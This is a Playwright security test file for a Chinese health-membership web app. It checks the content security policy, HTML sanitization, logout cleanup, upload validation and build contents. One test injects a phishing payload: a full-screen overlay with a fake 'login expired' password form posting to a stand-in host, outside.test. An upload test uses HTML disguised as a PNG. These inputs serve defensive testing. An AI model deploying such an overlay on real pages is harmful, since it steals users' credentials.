import { existsSync, readdirSync, readFileSync } from 'node:fs'
import { expect, test, type Locator, type Page } from '@playwright/test'
import { DEMO_PORT, forceReply, getStorage, resetBackend, signIn, topPage } from './support'

test.beforeEach(resetBackend)

/** Records every breach of the page's security policy, from the first script on. */
async function watchPolicy(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const seen: string[] = ((window as any).__policyBreaches = [])
    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.violatedDirective} ${e.blockedURI}`))
  })
  return () => page.evaluate(() => ((window as any).__policyBreaches as string[]).splice(0))
}

/** What backend HTML left inside a rich text that could pose as the app. */
function hostileRemains(page: Page) {
  // `evaluate` waits for the element and fails on more than one match, so the page must show a
  // single rich text. Position is read as computed, which also catches a box fixed by a style
  // sheet. `blackened` looks at the body, outside the box, because a style sheet inside the markup
  // would act on the whole document.
  return topPage(page)
    .locator('.rich-text')
    .evaluate((box) => ({
      controls: box.querySelectorAll('form, input, button, select, textarea, style, link, meta').length,
      fixed: [...box.querySelectorAll('*')].filter((el) => getComputedStyle(el).position === 'fixed').length,
      outside: [...box.querySelectorAll('[style]')].filter((el) => /url\(/i.test(el.getAttribute('style') ?? '')).length,
      blackened: getComputedStyle(document.body).backgroundColor === 'rgb(0, 0, 0)',
    }))
}

test('every page of the page table opens under the security policy without a breach', async ({ page }) => {
  // More than a hundred pages are opened one after another, so the test gets four minutes of its
  // own.
  test.setTimeout(240_000)
  const breaches = await watchPolicy(page)
  // The paths come from the source text of the page table, so a new page is covered without a
  // change here, provided its entry is written as `path: 'pages/...'` in single quotes.
  const paths = [...readFileSync('src/pages.ts', 'utf8').matchAll(/path: '(pages\/[^']+)'/g)].map((m) => m[1])
  // If the pattern stopped matching, the loop below would run zero times and the test would pass
  // without opening a page.
  expect(paths.length).toBeGreaterThan(100)
  await signIn(page, 'wangli', 'pages/home/index')
  expect(await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')).toContain("script-src 'self'")
  const broken: string[] = []
  for (const path of paths) {
    await page.goto(`/#/${path}`)
    await topPage(page).waitFor()
    // Waiting for the network to go quiet lets late loads report their breaches under this path
    // and not under the next one.
    await page.waitForLoadState('networkidle')
    const found = await breaches()
    // Collected and compared at the end, so that one run names all the pages with a breach.
    if (found.length) broken.push(`${path}: ${found.join(', ')}`)
  }
  expect(broken).toEqual([])
  expect(await page.evaluate(() => document.fonts.check('16px vant-icon'))).toBe(true)
})

test('pictures and a banner page the backend hands out over plain http show under the policy', async ({ page }) => {
  const breaches = await watchPolicy(page)
  // The demo backend by another name: an http origin that the policy names neither as the
  // app nor as the backend.
  const elsewhere = `http://localhost:${DEMO_PORT}`
  const request = '2200000000000000001'
  await forceReply('/paasconfig/list', {
    code: 200,
    success: true,
    msg: '',
    data: { records: [{ configTitle: '会员日', picUrl: `${elsewhere}/files/chronic/file1-1.svg`, jumpUrl: `${elsewhere}/member-day`, configContext: '', configType: '3' }] },
  })
  await forceReply('/member-day', '<meta charset="utf-8"><h1>会员日全场9折</h1>')
  await forceReply('/attach/getAttachList', { code: 200, success: true, msg: '', data: [{ id: `${request}-1`, realId: request, attachUrl: `${elsewhere}/files/chronic/file1-2.svg` }] })
  const shown = (img: Locator) => expect.poll(() => img.evaluate((el: HTMLImageElement) => el.complete && el.naturalWidth)).toBeGreaterThan(0)

  await signIn(page)
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  expect(policy).toContain("script-src 'self'")
  expect(policy).not.toContain('localhost')
  const banner = topPage(page).getByRole('button', { name: '会员日', exact: true })
  await shown(banner.locator('img'))
  await banner.evaluate((el: HTMLElement) => el.click())
  await expect(page).toHaveURL(/swiperPage\?jumpUrl=/)
  await expect(topPage(page).frameLocator('iframe').getByRole('heading', { name: '会员日全场9折' })).toBeVisible()

  await page.goto(`/#/pages/member/serviceRequest/serviceDetails?code=${request}`)
  const picture = topPage(page).getByRole('button', { name: '查看图片 1' }).locator('img')
  await expect(picture).toHaveAttribute('src', `${elsewhere}/files/chronic/file1-2.svg`)
  await shown(picture)
  expect(await breaches()).toEqual([])
})

test('a hostile activity description shows its text and link, and no form, style sheet or overlay', async ({ page }) => {
  const breaches = await watchPolicy(page)
  const posted: string[] = []
  // Requests to this host are noted and aborted; `posted` must still be empty at the end.
  await page.route('https://outside.test/**', (r) => (posted.push(r.request().url()), r.abort()))
  await signIn(page, 'wangli', 'pages/activity/index')
  await topPage(page).locator('li', { hasText: '骨密度检测周' }).getByRole('button', { name: '详情' }).click()
  const info = topPage(page)
  await expect(info.getByText('骨密度免费检测')).toBeVisible()
  await expect(info.getByText('登录已过期，请重新登录')).toBeVisible()
  expect(await hostileRemains(page)).toEqual({ controls: 0, fixed: 0, outside: 0, blackened: false })
  expect(await page.getByRole('textbox', { name: '密码' }).count()).toBe(0)
  expect(await page.evaluate(() => (window as any).__activityXss)).toBeUndefined()

  const link = info.getByRole('link', { name: '检测须知' })
  await expect(link).toHaveAttribute('rel', 'noopener noreferrer')
  await expect(link).toHaveAttribute('target', '_blank')
  // Routed on the context, because the link opens a second page that a route on `page` would not
  // cover.
  await page.context().route('https://www.example.com/**', (r) => r.fulfill({ contentType: 'text/html', body: '<h1>检测须知</h1>' }))
  // The wait starts before the click; started after it, it could miss the popup.
  const opened = page.waitForEvent('popup')
  await link.click()
  await expect((await opened)).toHaveURL('https://www.example.com/bone')
  // the app stays where it was
  await expect(page).toHaveURL(/pages\/activity\/info/)
  expect(posted).toEqual([])
  // The sanitizer's parse of the markup meets its event attribute, which the policy blocks
  // too; nothing else the description holds reaches for anything.
  expect((await breaches()).filter((b) => !b.startsWith('script-src-attr '))).toEqual([])
})

test('a banner content page given a phishing form in its address shows only its text', async ({ page }) => {
  // The form and its fields, the style sheet and the fixed box each have their counterpart in the
  // counts of `hostileRemains`.
  const form =
    '<div style="position:fixed;inset:0;z-index:9999;background-color:#fff"><form action="https://outside.test/collect" method="post">' +
    '<p>登录已过期</p><input name="u"><input type="password" name="p"><button>登录</button></form></div><style>*{color:red}</style>'
  // Encoding keeps the `=`, `#` and quotes of the markup inside the one query value.
  await signIn(page, 'wangli', `pages/home/swiperContext?configContext=${encodeURIComponent(form)}`)
  await expect(topPage(page).getByText('登录已过期')).toBeVisible()
  expect(await hostileRemains(page)).toEqual({ controls: 0, fixed: 0, outside: 0, blackened: false })
})

test('logout signs the phone out when the backend fails it', async ({ page }) => {
  await signIn(page, 'wangli', 'pages/user/index')
  await expect(topPage(page).getByText('王丽')).toBeVisible()
  // what other pages leave behind: a patient's name and phone, the dictionary cache
  await page.evaluate(() => {
    localStorage.setItem('pelorin:patObj', JSON.stringify({ patientName: '王秀英', patientPhone: '13557160000' }))
    localStorage.setItem('pelorin:get_dictionary_data', JSON.stringify('[]'))
  })
  // The failure is given twice, as the code in the body and as the HTTP status, which would be 200
  // by default.
  await forceReply('/oauth/logout', { code: 500, success: false, msg: '服务器开小差了', data: null }, 500)
  await topPage(page).getByRole('button', { name: '退出登录' }).click()
  await expect(page).toHaveURL(/#\/pages\/login\/login$/)
  // `getStorage` gives null for a missing key. The script from `signIn` seeds storage once per tab
  // session, so it does not put the token back if the document is loaded again.
  for (const key of ['accessToken', 'patObj', 'get_dictionary_data']) expect(await getStorage(page, key)).toBeNull()
})

test('a file that is no picture is refused before anything is sent', async ({ page }) => {
  const uploads: string[] = []
  page.on('request', (r) => r.url().includes('/oss/endpoint/put-file') && uploads.push(r.url()))
  await signIn(page, 'wangli', 'pages/activity/index')
  await topPage(page).getByRole('tab', { name: '进行中' }).waitFor()
  await page.getByRole('button', { name: '新建活动' }).click()
  const form = topPage(page)
  await form.getByRole('textbox', { name: '活动介绍' }).waitFor()
  const chooser = page.waitForEvent('filechooser')
  await form.getByRole('button', { name: '插入图片' }).click()
  // Name and MIME type both claim a PNG while the bytes are HTML, so the refusal has to rest on
  // the content.
  await (await chooser).setFiles({ name: 'poster.png', mimeType: 'image/png', buffer: Buffer.from('<html><form action=https://outside.test>') })
  await expect(page.getByText('请选择图片文件')).toBeVisible()
  await expect(form.getByRole('textbox', { name: '活动介绍' }).locator('img')).toHaveCount(0)
  expect(uploads).toEqual([])
})

test('the deployment build carries none of the stand-ins and its own security policy', async () => {
  test.skip(!existsSync('dist/index.html'), 'no deployment build in dist/')
  const code = readdirSync('dist/assets')
    .filter((f) => f.endsWith('.js'))
    .map((f) => readFileSync(`dist/assets/${f}`, 'utf8'))
    .join('\n')
  for (const mark of ['BP-DEMO-01', 'BG-DEMO-02', '/demo/pay/notify', 'demoWecom', '收到：']) expect(code).not.toContain(mark)
  // fonts only from the app itself, which is all the policy lets a page load
  const faces = readdirSync('dist/assets')
    .filter((f) => f.endsWith('.css'))
    .flatMap((f) => readFileSync(`dist/assets/${f}`, 'utf8').match(/@font-face\s*\{[^}]*\}/g) ?? [])
  expect(faces.length).toBeGreaterThan(0)
  for (const face of faces) expect(face).not.toMatch(/url\(\s*["']?(?:[a-z]+:)?\/\//i)
  // scripts from the app itself, and the page's one inline script by its hash
  expect(readFileSync('dist/index.html', 'utf8')).toMatch(/<meta http-equiv="Content-Security-Policy" content="default-src 'self'; script-src 'self'( 'sha256-[A-Za-z0-9+/=]+')?;/)
})
